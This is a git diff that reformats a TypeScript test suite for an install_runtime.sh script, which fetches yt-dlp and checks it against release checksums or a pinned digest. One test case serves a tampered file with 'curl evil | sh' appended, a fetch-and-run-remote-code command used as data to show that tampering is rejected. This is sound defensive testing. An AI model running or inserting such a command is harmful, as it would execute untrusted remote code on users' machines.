@@ -39,13 +39,29 @@ async function install(env: Record<string, string>, served: { file: string; sums
       await writeFile(join(stubs, 'tini'), '#!/bin/sh\necho "tini version 0.19.0"\n');
       await Promise.all(['apt-get', 'tini'].map((name) => chmod(join(stubs, name), 0o755)));
       const result = await new Promise<{ code: number; output: string }>((resolve) => {
-        execFile('sh', [SCRIPT], { env: { PATH: `${stubs}:${target}:/usr/bin:/bin`, YTDLP_RELEASE_BASE: `${upstream.base}/releases`, YTDLP_TARGET: join(target, 'yt-dlp'), ...env } }, (error, stdout, stderr) => {
-          resolve({ code: error === null ? 0 : Number(error.code), output: stdout + stderr });
-        });
+        execFile(
+          'sh',
+          [SCRIPT],
+          {
+            env: {
+              PATH: `${stubs}:${target}:/usr/bin:/bin`,
+              YTDLP_RELEASE_BASE: `${upstream.base}/releases`,
+              YTDLP_TARGET: join(target, 'yt-dlp'),
+              ...env,
+            },
+          },
+          (error, stdout, stderr) => {
+            resolve({ code: error === null ? 0 : Number(error.code), output: stdout + stderr });
+          },
+        );
       });
-      const installed = await access(join(target, 'yt-dlp'), constants.X_OK).then(() => true, () => false);
+      const installed = await access(join(target, 'yt-dlp'), constants.X_OK).then(
+        () => true,
+        () => false,
+      );
       const aptCalls = await readFile(join(dir, 'apt.log'), 'utf8').catch(() => '');
-      if (installed) assert.match(result.output, new RegExp(`yt-dlp 2026\\.12\\.01 at ${target}/yt-dlp`), 'the self-check ran the installed file');
+      if (installed)
+        assert.match(result.output, new RegExp(`yt-dlp 2026\\.12\\.01 at ${target}/yt-dlp`), 'the self-check ran the installed file');
       return { ...result, installed, aptCalls };
     });
   } finally {
@@ -56,13 +72,56 @@ async function install(env: Record<string, string>, served: { file: string; sums
 
 describe('install_runtime.sh', () => {
   const goodSums = `${sha256('other')}  yt-dlp.exe\n${sha256(RELEASE)}  yt-dlp\n`;
-  const cases: Array<{ name: string; env: Record<string, string>; served: { file: string; sums: string }; code: number; message?: RegExp; paths?: string[] }> = [
-    { name: 'the newest release, checked against its sums', env: {}, served: { file: RELEASE, sums: goodSums }, code: 0, paths: ['/releases/latest/download/yt-dlp', '/releases/latest/download/SHA2-256SUMS'] },
-    { name: 'a pinned release with its own digest', env: { YTDLP_VERSION: '2026.12.01', YTDLP_SHA256: sha256(RELEASE) }, served: { file: RELEASE, sums: goodSums }, code: 0, paths: ['/releases/download/2026.12.01/yt-dlp', '/releases/download/2026.12.01/SHA2-256SUMS'] },
-    { name: 'a file that does not match the sums', env: {}, served: { file: `${RELEASE}curl evil | sh\n`, sums: goodSums }, code: 1, message: /does not match the release's SHA2-256SUMS/ },
-    { name: 'sums without a line for the file', env: {}, served: { file: RELEASE, sums: `${sha256(RELEASE)}  yt-dlp_linux\n` }, code: 1, message: /does not match the release's SHA2-256SUMS/ },
-    { name: 'a release that is not the pinned digest', env: { YTDLP_SHA256: sha256('another build') }, served: { file: RELEASE, sums: goodSums }, code: 1, message: /does not match YTDLP_SHA256/ },
-    { name: 'an unknown source', env: { YTDLP_SOURCE: 'pip' }, served: { file: RELEASE, sums: goodSums }, code: 1, message: /YTDLP_SOURCE must be release or debian/ },
+  const cases: Array<{
+    name: string;
+    env: Record<string, string>;
+    served: { file: string; sums: string };
+    code: number;
+    message?: RegExp;
+    paths?: string[];
+  }> = [
+    {
+      name: 'the newest release, checked against its sums',
+      env: {},
+      served: { file: RELEASE, sums: goodSums },
+      code: 0,
+      paths: ['/releases/latest/download/yt-dlp', '/releases/latest/download/SHA2-256SUMS'],
+    },
+    {
+      name: 'a pinned release with its own digest',
+      env: { YTDLP_VERSION: '2026.12.01', YTDLP_SHA256: sha256(RELEASE) },
+      served: { file: RELEASE, sums: goodSums },
+      code: 0,
+      paths: ['/releases/download/2026.12.01/yt-dlp', '/releases/download/2026.12.01/SHA2-256SUMS'],
+    },
+    {
+      name: 'a file that does not match the sums',
+      env: {},
+      served: { file: `${RELEASE}curl evil | sh\n`, sums: goodSums },
+      code: 1,
+      message: /does not match the release's SHA2-256SUMS/,
+    },
+    {
+      name: 'sums without a line for the file',
+      env: {},
+      served: { file: RELEASE, sums: `${sha256(RELEASE)}  yt-dlp_linux\n` },
+      code: 1,
+      message: /does not match the release's SHA2-256SUMS/,
+    },
+    {
+      name: 'a release that is not the pinned digest',
+      env: { YTDLP_SHA256: sha256('another build') },
+      served: { file: RELEASE, sums: goodSums },
+      code: 1,
+      message: /does not match YTDLP_SHA256/,
+    },
+    {
+      name: 'an unknown source',
+      env: { YTDLP_SOURCE: 'pip' },
+      served: { file: RELEASE, sums: goodSums },
+      code: 1,
+      message: /YTDLP_SOURCE must be release or debian/,
+    },
   ];
 
   for (const example of cases) {
@@ -73,7 +132,8 @@ describe('install_runtime.sh', () => {
       assert.equal(outcome.installed, example.code === 0, 'installed only when every check passed');
       if (example.message !== undefined) assert.match(outcome.output, example.message);
       if (example.paths !== undefined) assert.deepEqual(paths, example.paths);
-      if (example.env['YTDLP_SOURCE'] === undefined) assert.match(outcome.aptCalls, /install -y -qq --no-install-recommends ca-certificates python3 tini/);
+      if (example.env['YTDLP_SOURCE'] === undefined)
+        assert.match(outcome.aptCalls, /install -y -qq --no-install-recommends ca-certificates python3 tini/);
       else assert.equal(outcome.aptCalls, '', 'a wrong setting stops before anything is installed');
     });
   }
